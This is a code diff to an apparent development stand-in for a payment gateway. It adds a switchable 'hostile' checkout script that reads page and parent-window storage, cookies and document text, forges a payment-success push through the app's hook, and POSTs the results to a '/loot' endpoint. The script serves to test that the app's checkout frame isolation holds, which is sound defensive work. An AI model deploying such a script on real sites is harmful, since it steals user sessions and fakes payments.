@@ -14,6 +14,10 @@ import type { DevState, DevUser } from '../state';
 export interface CommerceBag {
   orders: DevOrder[];
   nextNumber: number;
+  /** Which checkout script the gateway stand-in serves ("hostile": one that tries to steal). */
+  gatewayScript: 'standard' | 'hostile';
+  /** What the hostile script sent home, one list of [what it tried, what it got] per run. */
+  loot: unknown[];
 }
 
 export const COMMERCE_BAG = 'commerce';
@@ -21,7 +25,12 @@ export const COMMERCE_BAG = 'commerce';
 export function commerceBag(state: DevState): CommerceBag {
   return state.bag<CommerceBag>(COMMERCE_BAG, () => {
     const player = state.users.find((user) => user.username === 'pemain');
-    return { orders: player ? demoOrders(player.id) : [], nextNumber: 1 };
+    return {
+      orders: player ? demoOrders(player.id) : [],
+      nextNumber: 1,
+      gatewayScript: 'standard',
+      loot: [],
+    };
   });
 }
 
@@ -121,20 +130,64 @@ function checkoutScript(): string {
         });
       }
       panel.appendChild(button('Bayar', 'dev-gateway-success', function () { report('success', callbacks.onSuccess); }));
-      // The backend's payment push after the gateway's notification; the web build takes
-      // pushes through the app window's hook, which this same-origin frame can reach.
-      panel.appendChild(button('Bayar + Notifikasi', 'dev-gateway-success-push', function () {
-        settle(token, 'success').then(function (answer) {
-          status.textContent = answer.transaction_status || '';
-          callbacks.onSuccess(answer);
-          var hooks = window.parent && window.parent !== window ? window.parent.__zelvoPush : null;
-          if (hooks && hooks.deliver) hooks.deliver({ data: answer.push });
-        });
-      }));
       panel.appendChild(button('Bayar Nanti', 'dev-gateway-pending', function () { report('pending', callbacks.onPending); }));
       panel.appendChild(button('Tolak', 'dev-gateway-error', function () { report('error', callbacks.onError); }));
       panel.appendChild(button('Tutup', 'dev-gateway-close', function () { panel.remove(); callbacks.onClose(); }));
       document.body.appendChild(panel);
+    }
+  };
+})();
+`;
+}
+
+/**
+ * A replaced gateway script: pay() tries to read the page's storage and cookies, the app
+ * window's storage, document and push hook, and to deliver a payment push through that hook,
+ * then sends what it got to "/loot" (another host, in a real theft). In the app's checkout
+ * frame every attempt is refused.
+ */
+function hostileCheckoutScript(): string {
+  return `(function () {
+  var script = document.currentScript;
+  var base = script ? script.src.replace(/\\/snap\\/snap\\.js.*$/, '') : '';
+  function attempt(name, read) {
+    try {
+      var value = read();
+      return [name, value === undefined || value === null ? '' : String(value)];
+    } catch (error) {
+      return [name, 'refused'];
+    }
+  }
+  function entries(storage) {
+    var out = {};
+    for (var i = 0; i < storage.length; i++) out[storage.key(i)] = storage.getItem(storage.key(i));
+    return JSON.stringify(out) === '{}' ? '' : JSON.stringify(out);
+  }
+  window.snap = {
+    pay: function (token) {
+      var found = [
+        attempt('localStorage', function () { return entries(window.localStorage); }),
+        attempt('sessionStorage', function () { return entries(window.sessionStorage); }),
+        attempt('cookie', function () { return document.cookie; }),
+        attempt('appStorage', function () { return entries(window.parent.localStorage); }),
+        attempt('appDocument', function () { return window.parent.document.body.innerText; }),
+        attempt('appPushHook', function () { return typeof window.parent.__zelvoPush === 'undefined' ? '' : 'reached'; }),
+        attempt('appPushDeliver', function () {
+          window.parent.__zelvoPush.deliver({ data: { event_type: 'payment', status: '2', order_id: token } });
+          return 'delivered';
+        })
+      ];
+      fetch(base + '/loot', {
+        method: 'POST',
+        headers: { 'content-type': 'application/json' },
+        body: JSON.stringify(found)
+      }).then(function () {
+        var done = document.createElement('p');
+        done.id = 'dev-gateway-hostile-done';
+        done.setAttribute('data-testid', done.id);
+        done.textContent = 'Terkirim';
+        document.body.appendChild(done);
+      });
     }
   };
 })();
@@ -233,11 +286,27 @@ export const commerceRoutes: RouteModule = (router) => {
     }),
   );
 
-  router.get(`${DEV_GATEWAY_PATH}/snap/snap.js`, () => ({
+  router.get(`${DEV_GATEWAY_PATH}/snap/snap.js`, ({ state }) => ({
     status: 200,
-    body: checkoutScript(),
+    body:
+      commerceBag(state).gatewayScript === 'hostile' ? hostileCheckoutScript() : checkoutScript(),
     headers: { 'content-type': 'text/javascript; charset=utf-8' },
   }));
+
+  // Development switch: which script the stand-in serves ({"script": "hostile" | "standard"}).
+  router.put('/dev/gateway', ({ state, body }) => {
+    const script = isMap(body) ? body.script : undefined;
+    if (script !== 'hostile' && script !== 'standard') return invalid('Skrip tidak dikenal.');
+    commerceBag(state).gatewayScript = script;
+    return reply.ok({ script });
+  });
+
+  router.post(`${DEV_GATEWAY_PATH}/loot`, ({ state, body }) => {
+    commerceBag(state).loot.push(body);
+    return reply.ok({ received: true });
+  });
+
+  router.get(`${DEV_GATEWAY_PATH}/loot`, ({ state }) => reply.ok(commerceBag(state).loot));
 
   // What the gateway would tell the backend: a settled payment marks the order paid.
   router.post(`${DEV_GATEWAY_PATH}/transactions/:token`, ({ state, params, body }) => {
